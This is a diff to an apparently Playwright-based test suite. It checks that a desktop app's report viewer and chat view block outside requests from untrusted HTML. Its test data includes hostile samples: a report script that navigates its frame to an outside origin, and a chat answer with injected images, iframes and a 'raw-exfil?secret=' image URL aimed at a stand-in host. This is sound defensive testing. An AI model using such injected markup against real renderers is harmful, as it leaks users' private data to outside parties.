@@ -93,7 +93,8 @@ describe('content that reaches for addresses outside the local cloud', () => {
     );
     await openInsightReport(page);
 
-    const report = page.frameLocator('iframe').first();
+    // Its own scripts run: it sits in a wrapper frame of its own, inside the view's frame.
+    const report = page.frameLocator('iframe').first().frameLocator('iframe');
     const title = report.locator('#title');
     await expect.poll(() => title.getAttribute('data-ran')).toBe('yes');
     await expect.poll(() => title.getAttribute('data-settled')).toBe('yes');
@@ -107,25 +108,32 @@ describe('content that reaches for addresses outside the local cloud', () => {
     expect(leaks).toEqual([]);
     await page.close();
   });
-  it('an insight report whose script takes its frame elsewhere is shown again, its scripts off', async () => {
+  it('an insight report whose script takes its frame elsewhere is held where it is and shown again, its scripts off', async () => {
     const site = await elsewhere();
     const { page, leaks } = await guardedPage(suite, site.origin);
     const leaving =
       '<!doctype html><html><head></head><body><h1 id="title">Leaving report</h1>' +
-      `<script>document.getElementById("title").dataset.ran="yes";addEventListener("load",function(){location.href="${site.origin}/script-navigation";});</script></body></html>`;
+      `<script>document.getElementById("title").dataset.ran="yes";addEventListener("load",function(){setTimeout(function(){location.href="${site.origin}/script-navigation";},700);});</script></body></html>`;
     suite.stack.cloudControl.respondWith({ code: 0, data: { content: leaving, format: 'html', version: 1 } }, { path: '/api/v1/insight/reports/preview' });
     await openInsightReport(page);
-    // The frame's load event comes once the busy page has drawn the report.
-    await expect.poll(() => site.arrivals).toEqual(['/script-navigation']);
-    // Shown again, the report is the same page without its script: nothing marks it, nothing takes it away.
-    const title = page.frameLocator('iframe').first().locator('#title');
-    const shown = async () => [
-      await title.textContent({ timeout: 1_000 }).catch(() => null),
-      await title.getAttribute('data-ran', { timeout: 1_000 }).catch(() => 'gone'),
-    ];
-    await expect.poll(shown).toEqual(['Leaving report', null]);
+    // Its script ran; then, its frame held where it is, the report is the same page without it:
+    // nothing marks it, nothing takes it away.
+    const shown = async () => {
+      const frame = await onePagerDocument(
+        await page
+          .locator('.tavlino-route[data-route="/html-view"] iframe')
+          .first()
+          .elementHandle({ timeout: 1_000 })
+          .catch(() => null),
+      );
+      return (
+        frame?.evaluate(() => document.getElementById('title')?.dataset.ran ?? (document.getElementById('title') ? 'shown' : null)).catch(() => null) ?? null
+      );
+    };
+    await expect.poll(shown).toBe('yes');
+    await expect.poll(shown).toBe('shown');
     expect((await routeNames(page)).at(-1)).toBe('/html-view');
-    expect(site.arrivals).toEqual(['/script-navigation']);
+    expect(site.arrivals).toEqual([]);
     expect(leaks).toEqual([]);
     await page.close();
   });
@@ -218,7 +226,8 @@ describe('content that reaches for addresses outside the local cloud', () => {
     const { page, leaks } = await guardedPage(suite);
     await askFromTeamMeetingSettled(page, suite.stack.openUrl);
     const answer =
-      `Hostile answer <img src="${outside}/answer.png"> <img src="//outside.invalid/relative.png">\n\n` +
+      `Hostile answer <img src="${outside}/answer.png"> <img src="//outside.invalid/relative.png"> ` +
+      '<img src="https://outside.invalid/raw-exfil?secret=meeting-key-points">\n\n' +
       `![picture](${outside}/markdown.png) [a link](${outside}/link) <iframe src="${outside}/frame"></iframe>`;
     chatCloudAt(suite.stack.cloudUrl).db.prepare("UPDATE chat_messages SET message = ? WHERE role = 'assistant'").run(answer);
 
